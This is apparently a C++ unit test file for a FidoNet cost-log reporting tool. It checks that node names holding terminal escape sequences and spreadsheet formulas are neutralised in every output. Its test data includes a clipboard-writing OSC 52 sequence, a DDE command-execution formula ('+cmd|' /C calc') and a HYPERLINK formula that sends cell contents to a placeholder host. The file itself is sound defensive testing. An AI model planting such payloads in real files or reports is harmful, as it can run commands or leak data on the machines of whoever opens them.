// Names that a nodelist may hold to harm whoever reads the answers: control
// sequences for the terminal (a screen wiped, the clipboard written, the
// 8-bit CSI) and formulas for the spreadsheet. No output carries a raw
// control byte, wherever it goes, and the CSV's texts are no formulas.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "e2e/expected.h"
#include "testutil.h"

namespace {

using tvxtest::Dos;
using tvxtest::RunResult;
using tvxtest::RunSpec;

// The names, each a node of net 2:2454 that the log calls.
const std::vector<std::string> kSystems = {
    "\x1b[2J\x1b[HWiped",                 // ESC: erase the screen
    "\x1b]52;c;SGVsbG8=\x07" "Clipboard",    // OSC 52 and BEL
    "\xC2\x9B" "31mCsi",                   // U+009B, the 8-bit CSI, as UTF-8
    "Del\x7F" "ete",
    "=HYPERLINK(\"http://x/?\"&A1;\"click\")",
    "=1+1",
    "+cmd|' /C calc'!A0",
    "@SUM(1+1)",
    "-2+3",
    "\x07" "Bell",
};

// The first control byte of an output that is no line end or a tab, or a
// C1 control written as UTF-8; npos where there is none.
size_t RawControl(const std::string& bytes) {
  for (size_t i = 0; i < bytes.size(); ++i) {
    const auto b = static_cast<unsigned char>(bytes[i]);
    if ((b < 0x20 && b != '\n' && b != '\r') || b == 0x7F) return i;
    if (b == 0xC2 && i + 1 < bytes.size() && static_cast<unsigned char>(bytes[i + 1]) >= 0x80 &&
        static_cast<unsigned char>(bytes[i + 1]) <= 0x9F) {
      return i;
    }
  }
  return std::string::npos;
}

class HostileNames : public ::testing::Test {
 protected:
  void SetUp() override {
    std::vector<std::string> list = {";A nodelist of hostile names", "Zone,2,Europe,Here,Op,1,1",
                                     "Host,2454,Net,There,Op,1,1"};
    std::vector<std::string> log = {"Tarvex CostLog"};
    for (size_t i = 0; i < kSystems.size(); ++i) {
      const std::string node = std::to_string(101 + i);
      list.push_back("," + node + "," + kSystems[i] + ",Town\x1b[1m,Sysop\x07,1,1");
      const std::string day = (i < 9 ? "0" : "") + std::to_string(1 + i);
      log.push_back(day + ".03.94 10:00:00 2:2454/" + node + " 3 148 25 7 1");
    }
    tvxtest::WriteFile(dir_ / "c/tarvex/TARVEX.CFG",
                       Dos({"COSTLOGFILE C:\\NET\\COST$T.LOG", "NODELIST C:\\NODELIST.001"}));
    tvxtest::WriteFile(dir_ / "c/NODELIST.001", Dos(list));
    tvxtest::WriteFile(dir_ / "c/net/cost1.log", Dos(log));
  }

  RunResult Run(const std::vector<std::string>& args) const {
    RunSpec job;
    job.Args = args;
    job.Cwd = dir_.Path();
    job.Env = {{"TVXCOST_DRIVES", "C=" + dir_ / "c"}, {"TVX", "C:\\TARVEX"}, {"TASK", "1"}};
    job.KillAfterSeconds = 60;
    return tvxtest::Run(job);
  }

  tvxtest::TempDir dir_;
};

TEST_F(HostileNames, NoOutputCarriesARawControlByte) {
  // Every output to a file, then each one alone on standard output.
  const RunResult files =
      Run({"-Lr.txt", "--summary=s.txt", "--csv=c.csv", "--json=j.json", "--html=p.html"});
  ASSERT_EQ(files.ExitCode, 0) << files.Errors;
  for (const char* name : {"s.txt", "c.csv", "j.json", "p.html"}) {
    const std::string bytes = tvxtest::ReadFile(dir_ / name);
    ASSERT_NE(bytes.find("Wiped"), std::string::npos) << name << " names no system";
    EXPECT_EQ(RawControl(bytes), std::string::npos) << name;
  }
  for (const char* option : {"--summary", "--csv=-", "--json=-", "--html=-"}) {
    const RunResult r = Run({option});
    ASSERT_EQ(r.ExitCode, 0) << option << ": " << r.Errors;
    EXPECT_EQ(RawControl(r.Output), std::string::npos) << option;
    EXPECT_EQ(RawControl(r.Errors), std::string::npos) << option;
  }
}

// The CSV's system column: a formula is text, each character of the name
// kept behind the apostrophe.
TEST_F(HostileNames, TheCsvHoldsNoFormula) {
  const RunResult r = Run({"--csv=-"});
  ASSERT_EQ(r.ExitCode, 0) << r.Errors;
  std::vector<std::string> rows;
  for (size_t at = 0; at < r.Output.size();) {
    const size_t end = r.Output.find('\n', at);
    rows.push_back(r.Output.substr(at, end - at));
    // The Windows side ends its CSV lines with CR LF.
    if (!rows.back().empty() && rows.back().back() == '\r') rows.back().pop_back();
    at = end == std::string::npos ? r.Output.size() : end + 1;
  }
  ASSERT_EQ(rows.size(), kSystems.size() + 1) << r.Output;
  const std::vector<std::string> expected = {
      "\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"click\"\")\"", "'=1+1", "'+cmd|' /C calc'!A0",
      "'@SUM(1+1)", "'-2+3"};
  for (size_t i = 0; i < expected.size(); ++i) {
    const std::string& row = rows[5 + i];
    EXPECT_TRUE(row.ends_with("," + expected[i])) << row;
    // The numbers before it stay numbers.
    EXPECT_NE(row.find(",3,1.48,25,7,0,"), std::string::npos) << row;
  }
}

}  // namespace
